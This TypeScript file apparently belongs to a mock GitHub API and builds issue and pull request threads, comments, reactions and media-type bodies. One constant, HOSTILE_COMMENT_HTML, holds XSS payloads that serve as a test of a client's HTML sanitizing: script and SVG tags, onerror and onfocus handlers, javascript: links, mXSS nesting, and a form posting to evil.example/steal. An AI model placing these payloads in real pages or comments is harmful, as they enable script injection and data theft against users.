// Single issues and pull requests with their comments, built from the list
// data of details.ts and the plans of thread-plan.ts. Comments are records
// (Markdown plus metadata) rendered per request for the media type asked for.
import type { DataContext, Schemas, SimpleUserJson } from "./context.ts";
import { pullFiles } from "./code-diffs.ts";
import { PEOPLE, type IssueJson, type PullJson, type RepoDetails } from "./details.ts";
import { HOUR_MS, hashOf, idFor, isoTime, nodeId } from "./ids.ts";
import { markdownText, renderMarkdown, type MarkdownContext } from "./markdown.ts";
import { threadPlanFor, type ThreadPlan } from "./thread-plan.ts";
import { simpleUser } from "./users.ts";

export type CommentJson = Schemas["issue-comment"];
export type ReactionsJson = Schemas["reaction-rollup"];
export type AuthorAssociation = Schemas["author-association"];
export type FullIssueJson = IssueJson;
/**
 * The schema leaves `body_html`/`body_text` out for pull requests and makes
 * `body` required; the API sends only the fields of the media type asked for.
 */
export type FullPullJson = Omit<Schemas["pull-request"], "body"> & BodyFields<string | null>;

/**
 * Holds the Markdown source, not a finished answer, so one record can serve each media type.
 */
export interface CommentRecord {
  readonly id: number;
  readonly user: SimpleUserJson;
  readonly association: AuthorAssociation;
  readonly createdAt: string;
  readonly markdown: string;
  /** The HTML answered instead of the rendered Markdown (the hostile comment). */
  readonly html?: string;
  readonly reactions: ReactionCounts;
}

/**
 * The keys are GitHub's own field names, which lets `reactionsJson` spread the counts straight
 * into the answer.
 */
export type ReactionCounts = Readonly<
  Record<"+1" | "-1" | "laugh" | "confused" | "heart" | "hooray" | "eyes" | "rocket", number>
>;

/**
 * The `comments` field cannot be reassigned, but the array can grow. Its current length, not the
 * planned count, is what the issue and pull request answers report.
 */
export interface ThreadData {
  readonly fullName: string;
  readonly issue: IssueJson;
  readonly pull: PullJson | undefined;
  readonly plan: ThreadPlan;
  /** Oldest first; comments written through the API are appended. */
  readonly comments: CommentRecord[];
}

/**
 * `reactionsFor` hands out this same object for many seeds, so a change to it would show up on all
 * of them.
 */
const NO_REACTIONS: ReactionCounts = {
  "+1": 0,
  "-1": 0,
  laugh: 0,
  confused: 0,
  heart: 0,
  hooray: 0,
  eyes: 0,
  rocket: 0,
};

const COMMENT_TEXTS: readonly string[] = [
  "我这边也能复现，Pixel 6 上同样的问题。",
  "看了一下代码，问题出在 `onScroll` 里没有判断 `hasMore`：\n\n```ts\nif (!state.hasMore) return;\n```\n\n加上这一行就好了。",
  "+1，希望尽快修复 :+1:",
  "> 切换分支后提交列表没有刷新\n\n确认是这个原因，我提个 PR。",
  "已在 **1.4.1** 中修复，麻烦再试一下。\n如果还有问题请重新打开。",
  "Thanks for the report! Could you share the version you are on?\n\n- App version\n- Android version\n- Device",
  "@linqiao 这个可能和 #42 是同一个问题。",
  "临时的解决办法：\n\n1. 打开设置\n2. 切换一次主题\n3. 返回列表",
  "截图在这里：![screenshot](https://user-images.githubusercontent.com/1/screenshot.png)",
  "LGTM :rocket:",
  "Closing as duplicate of #12, see https://github.com/Velloran/tessary/issues/12 for the discussion.",
  "试了最新的 develop 分支，已经好了 :tada:",
];

// Comment HTML an attacker might get past a renderer. Every payload sets
// window.__pwned when it runs; the last paragraph must still show.
const HOSTILE_COMMENT_HTML = [
  `<p dir="auto">看起来很正常的评论。</p>`,
  `<script>window.__pwned = "comment-script";</script>`,
  `<img src="x" onerror="window.__pwned = 'comment-img-onerror'">`,
  `<p><a href="javascript:window.__pwned='comment-js-link'">点我</a> · <a href=" JaVaScRiPt:window.__pwned='comment-js-case'">大小写</a> · <a href="#" onclick="window.__pwned='comment-onclick'">onclick</a></p>`,
  `<iframe src="https://evil.example/frame"></iframe>`,
  `<svg><script>window.__pwned = "comment-svg";</script><a xlink:href="javascript:window.__pwned='comment-svg-link'"><rect width="9" height="9"></rect></a></svg>`,
  `<style>body { display: none !important; }</style>`,
  `<div style="position: fixed; inset: 0; background: red">覆盖整个屏幕</div>`,
  `<form action="https://evil.example/steal"><input autofocus onfocus="window.__pwned='comment-onfocus'"></form>`,
  `<details open ontoggle="window.__pwned='comment-ontoggle'"><summary>展开</summary>x</details>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned='comment-mxss'"></style></mglyph></table></mtext></math>`,
  `<p dir="auto">载荷之后的正常评论文字。</p>`,
].join("\n");

/** The account association a person has in a repository of `owner`. */
export function associationOf(login: string, owner: string): AuthorAssociation {
  // Ownership is tested first and ignores case, so `linqiao` is OWNER of their own repositories
  // but MEMBER in those of `Velloran`. The tests below compare case exactly.
  if (login.toLowerCase() === owner.toLowerCase()) return "OWNER";
  if (login.endsWith("[bot]")) return "NONE";
  if (owner === "Velloran" && (login === "linqiao" || login === "kaito-dev")) return "MEMBER";
  if (login === "ayaka-t") return "FIRST_TIME_CONTRIBUTOR";
  return "CONTRIBUTOR";
}

/**
 * Derives stable counts from one hash, reading shifted bits for the rarer reactions so that they
 * vary separately. A hash of 100 gives one "+1", no heart, no rocket, one eyes and three laughs.
 * Multiples of three give no reactions.
 */
function reactionsFor(seed: string): ReactionCounts {
  const h = hashOf(seed);
  if (h % 3 === 0) return NO_REACTIONS;
  return {
    ...NO_REACTIONS,
    "+1": 1 + (h % 5),
    heart: (h >> 3) % 3,
    rocket: (h >> 5) % 4 === 0 ? 2 : 0,
    eyes: (h >> 7) % 5 === 0 ? 1 : 0,
    laugh: (h >> 9) % 7 === 0 ? 3 : 0,
  };
}

/**
 * The total is summed from the counts, so the two cannot disagree; the example of one "+1", one
 * eyes and three laughs gives 5.
 */
export function reactionsJson(url: string, counts: ReactionCounts): ReactionsJson {
  const total = Object.values(counts).reduce((sum, n) => sum + n, 0);
  return { url: `${url}/reactions`, total_count: total, ...counts };
}

/**
 * Produces as many comments as the plan asks for, in ascending time. A thread too young to hold
 * them is given a span of one minute per comment, and times that would pass the last minute are
 * pulled back to it.
 */
function generatedComments(
  ctx: DataContext,
  fullName: string,
  issue: IssueJson,
  plan: ThreadPlan,
): CommentRecord[] {
  const owner = fullName.split("/")[0] ?? "";
  const created = Date.parse(issue.created_at);
  // Spread between the thread's creation and a minute ago, oldest first.
  const span = Math.max(plan.comments * 60_000, ctx.now - 60_000 - created);
  return Array.from({ length: plan.comments }, (_, i) => {
    const person = PEOPLE[(issue.number + i * 3) % PEOPLE.length]!;
    // Id, text and reactions all follow from this seed, so a rebuilt scenario serves the same
    // comments.
    const seed = `${fullName}#${issue.number}:${i}`;
    // Dividing by one more than the count keeps comments off both ends: three comments in a span
    // of 8 hours fall 2, 4 and 6 hours after creation.
    const at = created + Math.floor((span * (i + 1)) / (plan.comments + 1));
    // The index counts from zero, so a plan value of 1 marks the second comment.
    const hostile = plan.hostileComment === i;
    // Only the hostile comment gets an `html` field; its Markdown stays harmless, so the payloads
    // appear just in the html and full answers. Threads of more than twelve comments must reuse
    // the twelve texts, so each comment there also carries its number to tell repeats apart.
    return {
      id: idFor("comment", seed),
      user: simpleUser(ctx, person.login, person.type),
      association: associationOf(person.login, owner),
      createdAt: isoTime(Math.min(at, ctx.now - HOUR_MS / 60)),
      markdown: hostile
        ? "看起来很正常的评论。"
        : `${COMMENT_TEXTS[(hashOf(seed) + i) % COMMENT_TEXTS.length]!}${plan.comments > 12 ? `\n\n（第 ${i + 1} 条）` : ""}`,
      ...(hostile ? { html: HOSTILE_COMMENT_HTML } : {}),
      reactions: reactionsFor(seed),
    };
  });
}

/**
 * Keyed by the details object itself, so two scenarios do not share threads, and threads can be
 * collected once their details are no longer referenced.
 */
const cache = new WeakMap<RepoDetails, Map<number, ThreadData>>();

/**
 * The thread `number` of a repository, or undefined when it has none. The
 * same object comes back on every call for the same details, so comments
 * written into it stay until the scenario is rebuilt.
 */
export function threadOf(
  ctx: DataContext,
  fullName: string,
  details: RepoDetails,
  number: number,
): ThreadData | undefined {
  let threads = cache.get(details);
  if (!threads) {
    threads = new Map();
    cache.set(details, threads);
  }
  const known = threads.get(number);
  if (known) return known;
  // Pull requests are found through the issues list as well, since GitHub numbers both in one
  // sequence. A number that appears only in `pulls` would give no thread.
  const issue = details.issues.find((item) => item.number === number);
  if (!issue) return undefined;
  const plan = threadPlanFor(fullName, number);
  // A thread planned as deleted is still built and returned; the caller has to check
  // `plan.deleted` to answer 410.
  const thread: ThreadData = {
    fullName,
    issue,
    pull: details.pulls.find((item) => item.number === number),
    plan,
    comments: generatedComments(ctx, fullName, issue, plan),
  };
  threads.set(number, thread);
  return thread;
}

// ---- answers per media type --------------------------------------------------

export type BodyMedia = "raw" | "text" | "html" | "full";

/** The body fields a media type asks for ("application/vnd.github.html+json" → html). */
export function bodyMediaOf(accept: string): BodyMedia {
  // The version part and the `+json` suffix are optional: `application/vnd.github.v3.html+json`
  // gives html, while `application/vnd.github+json` names no variant and falls back to raw. With
  // several types in the header, the first match wins.
  const match = /application\/vnd\.github(?:\.v3)?\.(raw|text|html|full)(?:\+json)?/.exec(accept);
  return (match?.[1] as BodyMedia | undefined) ?? "raw";
}

/**
 * Each field is optional because its absence carries meaning: a client sees only what its media
 * type asked for. `B` lets comments promise a string while issues and pull requests allow null.
 */
interface BodyFields<B> {
  body?: B;
  body_text?: string;
  body_html?: string;
}

/**
 * `html` is a function so that rendering runs only for the html and full types. A null body stays
 * null as `body`, but becomes an empty string in the text and HTML fields.
 */
export function bodyFields<B extends string | null>(
  media: BodyMedia,
  markdown: B,
  html: () => string,
): BodyFields<B> {
  switch (media) {
    case "html":
      return { body_html: markdown === null ? "" : html() };
    case "text":
      return { body_text: markdown === null ? "" : markdownText(markdown) };
    case "full":
      return {
        body: markdown,
        body_text: markdown === null ? "" : markdownText(markdown),
        body_html: markdown === null ? "" : html(),
      };
    case "raw":
      return { body: markdown };
  }
}

export function markdownContext(ctx: DataContext, fullName: string): MarkdownContext {
  return { apiBase: ctx.apiBase, webBase: ctx.webBase, repo: fullName };
}

/**
 * Stored HTML takes the place of the rendered Markdown, while the raw and text forms still come
 * from the Markdown. The update time equals the creation time.
 */
export function commentJson(
  ctx: DataContext,
  thread: ThreadData,
  comment: CommentRecord,
  media: BodyMedia,
): CommentJson {
  const api = `${ctx.apiBase}/repos/${thread.fullName}/issues/comments/${comment.id}`;
  return {
    id: comment.id,
    node_id: nodeId("IC", comment.id),
    url: api,
    html_url: `${thread.issue.html_url}#issuecomment-${comment.id}`,
    ...bodyFields(
      media,
      comment.markdown,
      () => comment.html ?? renderMarkdown(comment.markdown, markdownContext(ctx, thread.fullName)),
    ),
    user: comment.user,
    created_at: comment.createdAt,
    updated_at: comment.createdAt,
    issue_url: thread.issue.url,
    author_association: comment.association,
    performed_via_github_app: null,
    reactions: reactionsJson(api, comment.reactions),
  };
}

/**
 * The list entry already has a `body`; left in, it would leak into html and text answers, where
 * `bodyFields` does not overwrite it. The entry itself is not changed, as this returns a shallow
 * copy.
 */
function withoutBody<T extends { body?: unknown }>(json: T): Omit<T, "body"> {
  const { body: _body, ...rest } = json;
  return rest;
}

/**
 * Starts from the list entry and overrides it, so the later spreads and fields win. The comment
 * count is read on each call and includes comments added since the thread was built.
 */
export function issueJson(ctx: DataContext, thread: ThreadData, media: BodyMedia): FullIssueJson {
  const { issue } = thread;
  const markdown = issue.body ?? null;
  // A closed issue counts as closed by its own author, or by `linqiao` when it has none.
  const closedBy =
    issue.state === "closed" ? simpleUser(ctx, issue.user?.login ?? "linqiao") : null;
  return {
    ...withoutBody(issue),
    ...bodyFields(media, markdown, () =>
      renderMarkdown(markdown ?? "", markdownContext(ctx, thread.fullName)),
    ),
    comments: thread.comments.length,
    closed_by: closedBy,
    reactions: reactionsJson(issue.url, reactionsFor(`${thread.fullName}#${issue.number}`)),
  };
}

/**
 * Extends the list entry with the fields that only the single pull request answer has. Missing
 * users become `ghost`, the account GitHub shows for deleted ones.
 */
export function pullJson(
  ctx: DataContext,
  thread: ThreadData,
  pull: PullJson,
  media: BodyMedia,
): FullPullJson {
  // Supplies only the review comments (0 to 3) and commits (1 to 12); line and file counts are
  // summed from the files list below.
  const h = hashOf(`${thread.fullName}:pull:${pull.number}:size`);
  const merged = pull.merged_at !== null;
  const open = pull.state === "open";
  // A plan defaults to mergeable, so closed and merged pull requests have to be reset to null
  // here.
  const mergeable = open ? thread.plan.mergeable : null;
  // Draft is tested before the merge result: a draft with conflicts reports "draft" here, while
  // `mergeable` stays false. An open pull request that is not a draft gives "clean" for true,
  // "dirty" for false and "unknown" for null.
  const mergeableState = !open
    ? "unknown"
    : pull.draft
      ? "draft"
      : mergeable === true
        ? "clean"
        : mergeable === false
          ? "dirty"
          : "unknown";
  const markdown = pull.body ?? null;
  // The counts agree with what the pull request's files list serves.
  const files = pullFiles(
    { webBase: ctx.webBase, apiBase: ctx.apiBase, fullName: thread.fullName },
    pull.number,
  );
  return {
    ...withoutBody(pull),
    ...bodyFields(media, markdown, () =>
      renderMarkdown(markdown ?? "", markdownContext(ctx, thread.fullName)),
    ),
    state: open ? "open" : "closed",
    user: pull.user ?? simpleUser(ctx, "ghost"),
    head: { ...pull.head, user: pull.head.user ?? simpleUser(ctx, "ghost") },
    base: { ...pull.base, user: pull.base.user ?? simpleUser(ctx, "ghost") },
    draft: pull.draft ?? false,
    merged,
    mergeable,
    rebaseable: mergeable,
    mergeable_state: mergeableState,
    merged_by: merged ? simpleUser(ctx, "linqiao") : null,
    comments: thread.comments.length,
    review_comments: h % 4,
    maintainer_can_modify: open,
    commits: 1 + (h % 12),
    additions: files.reduce((sum, file) => sum + file.additions, 0),
    deletions: files.reduce((sum, file) => sum + file.deletions, 0),
    changed_files: files.length,
  };
}
